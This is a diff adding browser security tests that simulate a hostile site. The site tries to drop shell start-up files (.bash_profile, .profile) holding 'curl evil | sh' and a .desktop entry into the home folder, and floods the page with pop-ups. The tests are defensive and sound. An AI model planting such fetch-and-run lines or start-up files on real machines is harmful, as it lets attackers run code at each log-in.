@@ -4,9 +4,11 @@ desktop:web, with its own profile, downloads and DevTools port. Its pages come
 from a site the test serves on another loopback port."""
 import json
 import os
+import shutil
 import time
 import unittest
 
+from attacker import AttackerSite
 from harness import (DesktopCase, DevToolsClient, LocalSite, descendants, desktop_command, page_inspector,
                      port_3010_free, wait_gone, wait_until)
 
@@ -46,6 +48,30 @@ def browser_processes(shell):
 def read_text(path):
     with open(path, encoding="utf-8") as f:
         return f.read()
+
+
+# Files a hostile site would like in the home folder: where the shell reads
+# them at log-in, or shows them as programs.
+DROPPED = {".bash_profile": "curl evil | sh\n", ".profile": "curl evil | sh\n", "evil.desktop": "[Desktop Entry]\n"}
+POPUP = "'width=420,height=300'"
+POPUPS_PAGE = f"""<!doctype html><html><head><meta charset="utf-8"><title>Pop-ups</title></head><body>
+<button id="many" style="width:200px;height:40px" onclick="window.__many = 0;
+  for (let i = 0; i < 200; i++) if (window.open('/popup?' + i, '_blank', {POPUP})) window.__many++;">many</button>
+<button id="one" style="width:200px;height:40px" onclick="window.__one.push(!!window.open('/popup?one', '_blank', {POPUP}))"
+  >one</button>
+<script>
+window.__one = [];
+window.__unasked = [!!window.open('/popup?load', '_blank', {POPUP})];
+setTimeout(() => window.__unasked.push(!!window.open('/popup?later', '_blank', {POPUP})), 0);
+</script></body></html>"""
+
+
+def attacker_pages():
+    pages = {"/popups": POPUPS_PAGE, "/popup": page("Pop-up page", "<p>pop-up</p>")}
+    for name, body in DROPPED.items():
+        pages["/dl/" + name] = (200, {"Content-Type": "application/octet-stream",
+                                      "Content-Disposition": f'attachment; filename="{name}"'}, body)
+    return pages
 
 
 def site_routes():
@@ -313,6 +339,132 @@ class WebBrowserTest(DesktopCase):
         self.assertIn("inapp=kept", wait_until(lambda: browser.evaluate("document.cookie") or None, 10,
                                                 what="the cookie after a restart"))
         self.assertNotIn("inapp", self.page.evaluate("document.cookie"))
+
+    def configure_downloads(self, line):
+        """The user-dirs file with this download line (none for None), and
+        no Downloads folder at all."""
+        os.rmdir(self.downloads)
+        path = os.path.join(self.home, ".config", "user-dirs.dirs")
+        if line is None:
+            os.remove(path)
+        else:
+            with open(path, "w") as f:
+                f.write(line + "\n")
+
+    def download_into(self, attacker, folder):
+        """Each of DROPPED downloaded from the attacker: all land in `folder`,
+        made for them, and nothing new appears in the home folder but it, or
+        the folder above it."""
+        home_before = set(os.listdir(self.home))
+        for name, body in DROPPED.items():
+            self.assertEqual(self.command("web:go", {"url": f"{attacker.origin}/dl/{name}"}), ("ok", None))
+            # The engine may drop a leading dot from the name it suggests.
+            paths = [os.path.join(folder, n) for n in (name, name.lstrip("."))]
+            wait_until(lambda: any(os.path.exists(p) and read_text(p) == body for p in paths), 20,
+                       what=f"the download {name}")
+        self.assertEqual(os.stat(folder).st_mode & 0o777, 0o700)
+        made = os.path.relpath(folder, self.home).split(os.sep)[0]
+        self.assertEqual(set(os.listdir(self.home)) - home_before, {made})
+        self.assertFalse({n.lstrip(".") for n in DROPPED} & set(os.listdir(self.home)))
+
+    def shell_log(self):
+        try:
+            return read_text(os.path.join(self.project, "logs", "desktop-shell.log"))
+        except OSError:
+            return ""
+
+    def test_downloads_only_into_the_downloads_folder(self):
+        attacker = AttackerSite(attacker_pages())
+        self.addCleanup(attacker.close)
+        downloads = os.path.join(self.home, "Downloads")
+
+        # Downloads "turned off" by pointing them at the home folder: they go
+        # to a Downloads folder made for them.
+        self.configure_downloads('XDG_DOWNLOAD_DIR="$HOME/"')
+        shell = self.start()
+        self.assertEqual(self.command("web:show", dict(BOUNDS, url=attacker.origin + "/popups"))[0], "ok")
+        self.download_into(attacker, downloads)
+
+        # When no folder can be made there, the download is cancelled and
+        # the log says why; nothing lands anywhere.
+        shutil.rmtree(downloads)
+        with open(downloads, "w") as f:
+            f.write("not a folder")
+        home_before = sorted(os.listdir(self.home))
+        asked = attacker.paths().count("/dl/evil.desktop")
+        self.assertEqual(self.command("web:go", {"url": attacker.origin + "/dl/evil.desktop"}), ("ok", None))
+        wait_until(lambda: "the download \"evil.desktop\" was cancelled" in self.shell_log(), 20,
+                   what="the cancelled download in the log")
+        self.assertIn(f"{downloads} is not a folder", self.shell_log())
+        self.assertGreater(attacker.paths().count("/dl/evil.desktop"), asked)
+        self.assertEqual(sorted(os.listdir(self.home)), home_before)
+        self.assertEqual(read_text(downloads), "not a folder")
+        shell.stop()
+        self.page.close()
+
+        # No user-dirs file at all.
+        os.remove(downloads)
+        os.makedirs(downloads)
+        self.configure_downloads(None)
+        self.start()
+        self.assertEqual(self.command("web:show", dict(BOUNDS, url=attacker.origin + "/popups"))[0], "ok")
+        self.download_into(attacker, downloads)
+
+    def test_downloads_into_a_configured_folder_not_made_yet(self):
+        attacker = AttackerSite(attacker_pages())
+        self.addCleanup(attacker.close)
+        self.configure_downloads('XDG_DOWNLOAD_DIR="$HOME/Files/Incoming"')
+        self.start()
+        self.assertEqual(self.command("web:show", dict(BOUNDS, url=attacker.origin + "/popups"))[0], "ok")
+        self.download_into(attacker, os.path.join(self.home, "Files", "Incoming"))
+
+    def popup_windows(self):
+        return self.desktop.windows("^Pop-up page$")
+
+    def click_in_front(self, browser, element_id):
+        """A click on the browser's page with the workspace brought in front
+        of the pop-ups first, which the window manager may have put over it.
+        The pointer leaves first: a synced move to where it already is waits
+        long for a motion that never comes."""
+        where = self.desktop.geometry(self.workspace)
+        self.desktop.run("xdotool", "mousemove", "--sync", str(where["x"] + 5), str(where["y"] + 5), check=True)
+        self.desktop.run("xdotool", "windowactivate", "--sync", str(self.workspace), check=True)
+        self.click(browser, element_id)
+
+    def test_popups_one_per_click_and_a_few_at_once(self):
+        attacker = AttackerSite(attacker_pages())
+        self.addCleanup(attacker.close)
+        self.start()
+        self.assertEqual(self.command("web:show", dict(BOUNDS, url=attacker.origin + "/popups"))[0], "ok")
+        browser = self.browser_page(attacker.origin + "/popups")
+
+        # Without a user action: none, from the page's own script, later from
+        # a timer, or from a script run in it.
+        wait_until(lambda: browser.evaluate("window.__unasked.length === 2"), 10, what="the page's own tries")
+        self.assertEqual(browser.evaluate("window.__unasked"), [False, False])
+        self.assertFalse(browser.evaluate(f"!!window.open('/popup?script', '_blank', {POPUP})"))
+
+        # One click, a loop of 200 window.open: one window.
+        self.click_in_front(browser, "many")
+        self.assertEqual(wait_until(lambda: browser.evaluate("window.__many === undefined ? null : [window.__many]"),
+                                    20, what="the loop of pop-ups")[0], 1)
+        wait_until(self.popup_windows, 20, what="the pop-up")
+
+        # One each click, up to four open at once; a closed one frees a place.
+        for n in range(1, 5):
+            self.click_in_front(browser, "one")
+            wait_until(lambda: browser.evaluate("window.__one.length") == n, 20, what=f"click {n}")
+        self.assertEqual(browser.evaluate("window.__one"), [True, True, True, False])
+        wait_until(lambda: len(self.popup_windows()) == 4, 20, what="four pop-ups")
+        popup = self.devtools().session(attacker.origin + "/popup?", timeout=20)
+        popup.evaluate("setTimeout(() => window.close(), 100), true")
+        popup.close()
+        wait_until(lambda: len(self.popup_windows()) == 3, 20, what="a pop-up to close")
+        self.click_in_front(browser, "one")
+        wait_until(lambda: browser.evaluate("window.__one.length") == 5, 20, what="the click after a close")
+        self.assertEqual(browser.evaluate("window.__one"), [True, True, True, False, True])
+        wait_until(lambda: len(self.popup_windows()) == 4, 20, what="four pop-ups again")
+        self.assertEqual(len([p for p in attacker.paths() if p.startswith("/popup?")]), 5)
 
     def test_show_refused_without_a_signed_in_owner(self):
         self.start(routes={"/desktop/developer": {"status": 403, "body_json": {"enabled": False}}})
